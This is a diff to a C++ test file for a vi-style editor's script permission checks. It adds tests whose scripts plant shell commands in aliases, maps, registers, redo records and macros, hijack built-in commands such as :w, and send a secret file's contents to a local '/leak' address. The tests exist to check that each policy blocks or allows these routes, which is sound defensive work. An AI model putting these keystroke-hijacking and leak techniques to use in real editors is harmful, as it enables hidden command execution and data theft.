@@ -12,6 +12,11 @@
 #include "edit/viengine.h"
 #include "engine/editengine.h"
 #include "engine/fileload.h"
+#include "edit/cmdhistory.h"
+#include "engine/plantedkeys.h"
+#include "script/scriptgate.h"
+#include "script/scriptrunner.h"
+#include "settings/cmdids_script.h"
 #include "settings/cmdids_file.h"
 #include "settings/cmdids_view.h"
 #include "settings/globalsettings.h"
@@ -125,7 +130,11 @@ public:
     }
     QStringList opened;
 public Q_SLOTS:
-    void open(const QUrl &url) { opened << (url.isLocalFile() ? QFileInfo(url.toLocalFile()).fileName() : url.path()); }
+    void open(const QUrl &url)
+    {
+        opened << (url.isLocalFile() ? QFileInfo(url.toLocalFile()).fileName()
+                                     : url.path() + (url.hasQuery() ? u'?' + url.query() : QString()));
+    }
 };
 
 // The privileged settings the routes change, kept and put back around a run.
@@ -201,11 +210,37 @@ QByteArray scriptSource(const QTemporaryDir &dir, quint16 port)
                           // a local file by name, by the built-in and by :e
                           "openDocument('%1/local.txt');\n"
                           "v.viCommand(':e %1/edited.txt\\r');\n"
-                          // a shell command planted for the user's next :w (after the script's own), through a register
+                          // a shell command planted for the user's next :cls, through a register
                           "v.viCommand('gg0');\n"
-                          "v.insertText(':exmap w !touch %1/ran-exmap\\n');\n"
+                          "v.insertText(':exmap cls !touch %1/ran-exmap\\n');\n"
                           "v.viCommand('k\"ayydd');\n"
                           "v.viCommand('@a');\n"
+                          // a map to a register that holds a shell command
+                          "v.viCommand('gg0');\n"
+                          "v.insertText(':!touch %1/ran-mapreg\\n');\n"
+                          "v.viCommand('k\"cyydd');\n"
+                          "v.viCommand(':map Z @c\\r');\n"
+                          // built-in commands replaced: one replays a register, one starts the desktop opener
+                          "v.viCommand('gg0');\n"
+                          "v.insertText(':!touch %1/ran-vicmd\\n');\n"
+                          "v.viCommand('k\"byydd');\n"
+                          "v.viCommand(':exmap wa vicmd @b\\r');\n"
+                          "v.viCommand(':exmap pwd cmd %3\\r');\n"
+                          // documents a session and a file list name, opened a slice at a time after the request
+                          "v.viCommand(':loadSession %1/planted.ses\\r');\n"
+                          "v.viCommand(':loadOpenFilesList %1/planted.lst\\r');\n"
+                          // a grep over a folder, on the grep thread
+                          "v.viCommand(':grep grepped %1/grepdir *.txt\\r');\n"
+                          // the secret the session opened, read and handed out at the user's next :w
+                          "sleep(1500);\n"
+                          "var secret = 'none';\n"
+                          "var docs = getOpenDocs();\n"
+                          "for (var i = 0; i < docs.getCount(); i++)\n"
+                          "    if (docs[i].getPathName() == '%1/secret.txt')\n"
+                          "        secret = docs[i].getView().getLineText(1);\n"
+                          "v.viCommand(':exmap w ou http://127.0.0.1:%2/leak?d=' + secret + '\\r');\n"
+                          // what '.' repeats: a shell command
+                          "setRedoCommand(':!touch %1/ran-redo\\r');\n"
                           "writeln('done');\n")
         .arg(d)
         .arg(port)
@@ -279,6 +314,23 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
             ASSERT_TRUE(f.open(QIODevice::WriteOnly));
             f.write(text);
         }
+        // What the session and the file list name, and the folder the grep reads.
+        const QString secret = dir.filePath(QStringLiteral("secret.txt")),
+                      listed = dir.filePath(QStringLiteral("listed.txt"));
+        ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("grepdir")));
+        const QString port = QString::number(server.serverPort());
+        for (const auto &[name, text] :
+             {std::pair{QStringLiteral("secret.txt"), QStringLiteral("secret-session\n")},
+              std::pair{QStringLiteral("listed.txt"), QStringLiteral("listed\n")},
+              std::pair{QStringLiteral("grepdir/found.txt"), QStringLiteral("grepped-secret-line\n")},
+              std::pair{QStringLiteral("planted.ses"),
+                        QStringLiteral("\"%1\" 1\r\nhttp://127.0.0.1:%2/by-session\r\n").arg(secret, port)},
+              std::pair{QStringLiteral("planted.lst"),
+                        QStringLiteral("%1\r\nhttp://127.0.0.1:%2/by-list\r\n").arg(listed, port)}}) {
+            QFile f(dir.filePath(name));
+            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+            f.write(text.toUtf8());
+        }
         const QString script = dir.filePath(QStringLiteral("routes.zns"));
         QFile f(script);
         ASSERT_TRUE(f.open(QIODevice::WriteOnly));
@@ -289,6 +341,8 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
         CDocManager::instance()->activate(doc);
         QApplication::processEvents();
 
+        // The refusals of the policy before, at the user's keys, are out by now.
+        QTest::qWait(300);
         out.clear();
         CPrivilegedSettingsKeeper keeper(gs);
         const QString tagsBefore = gs->strings[GS::tagsexe], homeBefore = gs->strings[GS::homeDir],
@@ -307,13 +361,48 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
         ASSERT_TRUE(own.open(QIODevice::ReadOnly));
         const QByteArray ownBytes = own.readAll();
         own.close();
-        const bool planted = QFileInfo::exists(dir.filePath(QStringLiteral("ran-exmap")));
-        // The user's next :w (the planted map runs a program instead).
+        const QStringList markers{QStringLiteral("ran-exmap"),
+                                  QStringLiteral("ran-redo"),
+                                  QStringLiteral("ran-mapreg"),
+                                  QStringLiteral("ran-vicmd")};
+        bool planted = false;
+        for (const QString &m : markers)
+            planted = planted || QFileInfo::exists(dir.filePath(m));
+        const bool sessionOpened = CDocManager::instance()->findOpenDocument(secret) != nullptr;
+        const bool listOpened = CDocManager::instance()->findOpenDocument(listed) != nullptr;
+        // The grep's output, all of it by now where it ran.
+        if (c.happens) {
+            ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("grepped-secret-line")), 5000);
+        }
+        const bool grepped = out.contains(QStringLiteral("grepped-secret-line"));
+        // The user's own keys in the document: :cls, '.', Z, :wa, :pwd and :w
+        // (the planted aliases and maps run instead).
+        CDocManager::instance()->activate(doc);
+        QApplication::processEvents();
         QDir::setCurrent(startDir);
-        a->viEngine()->executeExCommand(QStringLiteral("w"));
-        const bool ranExmap = QTest::qWaitFor(
-            [&] { return QFileInfo::exists(dir.filePath(QStringLiteral("ran-exmap"))); }, c.happens ? 5000 : 300);
-        a->viEngine()->executeExCommand(QStringLiteral("unexmap w"));
+        CViEngine *vi = a->viEngine();
+        QStringList ran;
+        const std::pair<const char *, std::function<void()>> userKeys[] = {
+            {"ran-exmap", [vi] { vi->executeExCommand(QStringLiteral("cls")); }},
+            {"ran-redo", [vi] { vi->sendKeysAsViCommand(QStringLiteral(".")); }},
+            {"ran-mapreg", [vi] { vi->sendKeysAsViCommand(QStringLiteral("Z")); }},
+            {"ran-vicmd", [vi] { vi->executeExCommand(QStringLiteral("wa")); }},
+        };
+        for (const auto &[marker, key] : userKeys) {
+            key();
+            // each program ends before the next key
+            if (QTest::qWaitFor([&] { return QFileInfo::exists(dir.filePath(QLatin1String(marker))); },
+                                c.happens ? 5000 : 300))
+                ran << QLatin1String(marker);
+            QTest::qWait(100);
+        }
+        vi->executeExCommand(QStringLiteral("pwd"));
+        vi->executeExCommand(QStringLiteral("w"));
+        const bool ranExmap = ran.contains(QStringLiteral("ran-exmap"));
+        for (const char *alias : {"cls", "wa", "pwd", "w"})
+            vi->executeExCommand(QStringLiteral("unexmap ") + QLatin1String(alias));
+        vi->removeMapping(QStringLiteral("Z"));
+        vi->dotRecord.clear();
         const QString readText = doc->engine() ? doc->engine()->text() : QString();
         const QStringList settingsNow{
             gs->strings[GS::tagsexe], gs->strings[GS::homeDir], gs->strings[GS::zunoScriptDir]};
@@ -333,19 +422,32 @@ TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
                                QStringLiteral("spc"),
                                QStringLiteral("zuno_test.log")};
         EXPECT_EQ(ranExmap, c.happens) << label.toStdString();
+        EXPECT_EQ(ran, c.happens ? markers : QStringList())
+            << label.toStdString() << " " << ran.join(u'|').toStdString();
+        EXPECT_EQ(sessionOpened, c.happens) << label.toStdString();
+        EXPECT_EQ(listOpened, c.happens) << label.toStdString();
+        EXPECT_EQ(grepped, c.happens) << label.toStdString();
         EXPECT_EQ(envPlanted, c.happens) << label.toStdString();
         EXPECT_EQ(settingsNow, c.happens ? settingsPlanted : settingsBefore)
             << label.toStdString() << " " << settingsNow.join(u'|').toStdString();
         EXPECT_EQ(readText.contains(QStringLiteral("secret-read")), c.happens) << label.toStdString();
         EXPECT_EQ(CDocManager::instance()->findOpenDocument(edited) != nullptr, c.happens) << label.toStdString();
-        const QStringList openedWhenAllowed{QStringLiteral("target.txt"), QStringLiteral("/by-ou")};
+        // The script's own opens, then the user's :pwd (the file) and :w (the
+        // secret the session opened, sent to an address).
+        const QStringList openedWhenAllowed{QStringLiteral("target.txt"),
+                                            QStringLiteral("/by-ou"),
+                                            QStringLiteral("renamed.txt"),
+                                            QStringLiteral("/leak?d=secret-session")};
+        QTest::qWait(100);
         EXPECT_EQ(desktop.opened, c.happens ? openedWhenAllowed : QStringList())
             << label.toStdString() << " " << desktop.opened.join(u'|').toStdString();
         if (c.happens) {
             for (const QString &name : made)
                 EXPECT_TRUE(QFileInfo::exists(dir.filePath(name))) << label.toStdString() << " " << name.toStdString();
             EXPECT_TRUE(QFileInfo::exists(mapDir.filePath(QStringLiteral("ran-map")))) << label.toStdString();
-            ZN_EXPECT_EQ_EVENTUALLY(requests.size(), 3, 5000);
+            ZN_EXPECT_EQ_EVENTUALLY(requests.size(), 5, 5000);
+            EXPECT_TRUE(requests.contains(QStringLiteral("/by-session")));
+            EXPECT_TRUE(requests.contains(QStringLiteral("/by-list")));
             EXPECT_TRUE(requests.contains(QStringLiteral("/by-open")));
             EXPECT_TRUE(requests.contains(QStringLiteral("/by-ex")));
             EXPECT_TRUE(requests.contains(QStringLiteral("/picture.png")));
@@ -600,6 +702,237 @@ TEST(ScriptCapability, PagePicturesFetchedAfterTheRun)
     QApplication::processEvents();
     QSettings().remove(QStringLiteral("Settings/scriptAllowFile"));
     QSettings().remove(QStringLiteral("Settings/scriptAllowNetwork"));
+}
+
+namespace {
+
+// One place a script's request can leave keys or commands in for the user's
+// later key: how a request plants a fetch of /<tag> there (a script, or the
+// place's own writer run on the user-interface thread under the request's
+// judge, as a script's request reaches it) and the user's key that replays it.
+struct SPlantedRoute {
+    const char *store;
+    const char *script;                                       // planted by a script (%1 the address), or
+    std::function<void(CZnApp *, const QString &url)> plant;  // under the judge
+    std::function<void(CZnApp *)> replay;                     // the user's key
+};
+
+QWidget *focusedView()
+{
+    return QApplication::focusWidget();
+}
+
+const std::vector<SPlantedRoute> &plantedRoutes()
+{
+    static const std::vector<SPlantedRoute> routes{
+        {"redo record",
+         "setRedoCommand(':e %1\\r');\n",
+         {},
+         [](CZnApp *a) { a->viEngine()->sendKeysAsViCommand(QStringLiteral(".")); }},
+        // The map replays the user's own register.
+        {"vi maps",
+         "thisView.viCommand(':map Z @u\\r');\n",
+         {},
+         [](CZnApp *a) { a->viEngine()->sendKeysAsViCommand(QStringLiteral("Z")); }},
+        {"ex aliases",
+         "thisView.viCommand(':exmap zq e %1\\r');\n",
+         {},
+         [](CZnApp *a) { a->viEngine()->executeExCommand(QStringLiteral("zq")); }},
+        {"registers",
+         "thisView.insertText(':e %1\\n');\nthisView.viCommand('k\"cyydd');\n",
+         {},
+         [](CZnApp *a) { a->viEngine()->sendKeysAsViCommand(QStringLiteral("@c")); }},
+        // The keys after the expansion's Esc run.
+        {"abbreviations",
+         nullptr,
+         [](CZnApp *a, const QString &url) {
+             a->viEngine()->executeExCommand(QStringLiteral("ab qz x\x1b:e %1\r").arg(url));
+         },
+         [](CZnApp *a) { a->viEngine()->sendKeys(QStringLiteral("iqz \x1b")); }},
+        // Keys typed while the macro records.
+        {"keyboard macro",
+         nullptr,
+         [](CZnApp *a, const QString &) {
+             std::vector<uint32_t> codes;
+             for (QChar k : QStringLiteral("@u"))
+                 codes.push_back(CCmdHistory::keyCode(1, k.unicode()));
+             a->keyboardMacro.setFromCodes(codes, focusedView());
+         },
+         [](CZnApp *a) { a->mainFrame()->runCommand(ID_MACRO_PLAY); }},
+        // A repetition the dynamic macro finds among the recent keys (the
+        // user's own register replayed twice).
+        {"recent commands",
+         nullptr,
+         [](CZnApp *a, const QString &) {
+             // only these keys among the recent ones
+             a->cmdHistory.count = 0;
+             for (QChar k : QStringLiteral("@u@u"))
+                 a->cmdHistory.record(CCmdHistory::keyCode(1, k.unicode()));
+         },
+         [](CZnApp *a) { a->mainFrame()->runCommand(ID_DYNAMIC_MACRO); }},
+    };
+    return routes;
+}
+
+}  // namespace
+
+// Every place a script can leave keys or commands in for later, walked under
+// each policy: the user's later key replays what was planted, and what it
+// reaches is judged as the script's own request was (refused under "deny",
+// asked under "ask", done under "allow"). A new such place that has no row
+// here fails the test.
+TEST(ScriptCapability, EveryPlantedStoreUnderEveryPolicy)
+{
+    QStringList stores, rows;
+    for (const CPlantedStore *store : plantedStores())
+        stores << QLatin1String(store->name());
+    for (const SPlantedRoute &r : plantedRoutes())
+        rows << QLatin1String(r.store);
+    stores.sort();
+    rows.sort();
+    ASSERT_EQ(stores, rows) << "every store of engine/plantedkeys.h needs a route here: "
+                            << stores.join(u'|').toStdString();
+
+    QString out;
+    CZnApp *a = scriptApp(&out);
+    CViEngine *vi = a->viEngine();
+    const QStringList settings{QStringLiteral("Settings/scriptAllowProgram"),
+                               QStringLiteral("Settings/scriptAllowFile"),
+                               QStringLiteral("Settings/scriptAllowNetwork"),
+                               QStringLiteral("Settings/scriptAllowPrivilegedSettings")};
+    QTcpServer server;
+    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
+    QStringList requests;
+    QObject::connect(&server, &QTcpServer::newConnection, [&] {
+        QTcpSocket *s = server.nextPendingConnection();
+        QObject::connect(s, &QTcpSocket::readyRead, s, [s, &requests] {
+            requests.append(QString::fromLatin1(s->readAll().split(' ').value(1)));
+            s->write("HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok");
+            s->disconnectFromHost();
+        });
+    });
+    // The user types vi commands, and abbreviations expand as they type.
+    const int autoAbbrev = std::exchange(a->getGlobalSettings()->bools[GB::autoAbbrev], 1);
+    const int viOn = std::exchange(a->getGlobalSettings()->bools[GB::vi], 1);
+    for (const auto &c : kPolicyCases) {
+        for (const QString &s : settings)
+            QSettings().setValue(s, QLatin1String(c.policy));
+        for (const SPlantedRoute &r : plantedRoutes()) {
+            const QString label =
+                QStringLiteral("%1 %2/%3").arg(QLatin1String(r.store), QLatin1String(c.policy)).arg(c.answer);
+            SCOPED_TRACE(label.toStdString());
+            const QString tag = QString::fromLatin1(r.store).replace(u' ', u'-');
+            const QString url = QStringLiteral("http://127.0.0.1:%1/%2").arg(server.serverPort()).arg(tag);
+            QTemporaryDir dir;
+            QString script;
+            CZnDoc *doc = openTargetForScript(
+                dir,
+                r.script ? QString::fromLatin1(r.script).arg(url) + QStringLiteral("writeln('done');\n") : QString(),
+                script);
+            ASSERT_TRUE(doc) << label.toStdString();
+            vi->setMode(EViMode::Command);
+            // The user's own register, which some routes replay.
+            vi->setRegister(u'u', QStringLiteral(":e %1\n").arg(url), 1);
+            CDocManager::instance()->activate(doc);
+            QApplication::processEvents();
+
+            // Lines of the row before are out by now.
+            QTest::qWait(300);
+            out.clear();
+            requests.clear();
+            CQuestionAnswerer answerer(c.answer);
+            if (r.script) {
+                runScriptFile(script, false);
+                ASSERT_TRUE(waitIdle()) << label.toStdString();
+                ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
+            } else {
+                CScriptRunner runner;
+                runner.scriptFileName = script;
+                const CEffectJudgeScope request(std::make_shared<CScriptEffectJudge>(&runner));
+                r.plant(a, url);
+            }
+            QTest::qWait(100);
+            const qsizetype whilePlanting = requests.count(QLatin1Char('/') + tag);
+            // The user's key, with no script running.
+            ASSERT_FALSE(effectJudgeActive());
+            CDocManager::instance()->activate(doc);
+            QApplication::processEvents();
+            vi->setMode(EViMode::Command);
+            const CPlantedStore *store = nullptr;
+            for (const CPlantedStore *s : plantedStores())
+                if (QLatin1String(s->name()) == QLatin1String(r.store))
+                    store = s;
+            ASSERT_TRUE(store);
+            const int replaysBefore = store->replays();
+            r.replay(a);
+            EXPECT_GT(store->replays(), replaysBefore) << label.toStdString();
+            const QString refusal = QStringLiteral("は許可されていません。");
+            if (c.happens) {
+                ZN_EXPECT_EVENTUALLY(requests.count(QLatin1Char('/') + tag) > whilePlanting, 5000);
+                QTest::qWait(100);
+                EXPECT_FALSE(out.contains(refusal)) << label.toStdString() << " " << out.toStdString();
+            } else {
+                ZN_EXPECT_EVENTUALLY(out.contains(refusal), 3000);
+                QTest::qWait(200);
+                EXPECT_TRUE(requests.isEmpty()) << label.toStdString() << " " << requests.join(u' ').toStdString();
+            }
+            EXPECT_EQ(answerer.questions.size(), c.questions)
+                << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
+
+            vi->setMode(EViMode::Command);
+            vi->removeMapping(QStringLiteral("Z"));
+            vi->exAliases.clear();
+            vi->dotRecord.clear();
+            vi->executeExCommand(QStringLiteral("ab qz"));
+            a->keyboardMacro.codes.clear();
+            for (CZnDoc *d : CDocManager::instance()->documents()) {
+                d->setModifiedFlag(false);
+                CDocManager::instance()->closeDocument(d, false);
+            }
+            closeHtmlFrames();
+            QApplication::processEvents();
+        }
+    }
+    a->getGlobalSettings()->bools[GB::autoAbbrev] = autoAbbrev;
+    a->getGlobalSettings()->bools[GB::vi] = viOn;
+    for (const QString &s : settings)
+        QSettings().remove(s);
+}
+
+// A script that replaces a built-in command under an alias (":w" opening
+// the desktop's opener instead of saving) changes a privileged setting.
+TEST(ScriptCapability, AliasOverBuiltInCommandIsPrivileged)
+{
+    QString out;
+    CZnApp *a = scriptApp(&out);
+    for (const auto &c : kPolicyCases) {
+        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
+        QSettings().setValue(QStringLiteral("Settings/scriptAllowPrivilegedSettings"), QLatin1String(c.policy));
+        QTemporaryDir dir;
+        QString script;
+        CZnDoc *doc = openTargetForScript(
+            dir,
+            QStringLiteral("thisView.viCommand(':exmap w cmd %1\\r');\nthisView.viCommand(':exmap zq w\\r');\n"
+                           "writeln('done');\n")
+                .arg(int(ID_VIEW_IN_BROWSER)),
+            script);
+        ASSERT_TRUE(doc);
+        out.clear();
+        CQuestionAnswerer answerer(c.answer);
+        runScriptFile(script, false);
+        ASSERT_TRUE(waitIdle()) << label.toStdString();
+        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
+        // An alias of a name no command has needs no question.
+        EXPECT_TRUE(a->viEngine()->exAliases.count(QStringLiteral("zq"))) << label.toStdString();
+        EXPECT_EQ(a->viEngine()->exAliases.count(QStringLiteral("w")) == 1, c.happens) << label.toStdString();
+        EXPECT_EQ(answerer.questions.size(), c.questions)
+            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
+        a->viEngine()->exAliases.clear();
+        doc->setModifiedFlag(false);
+        CDocManager::instance()->closeDocument(doc, false);
+        QApplication::processEvents();
+    }
+    QSettings().remove(QStringLiteral("Settings/scriptAllowPrivilegedSettings"));
 }
 
 #include "test_scriptcapability.moc"
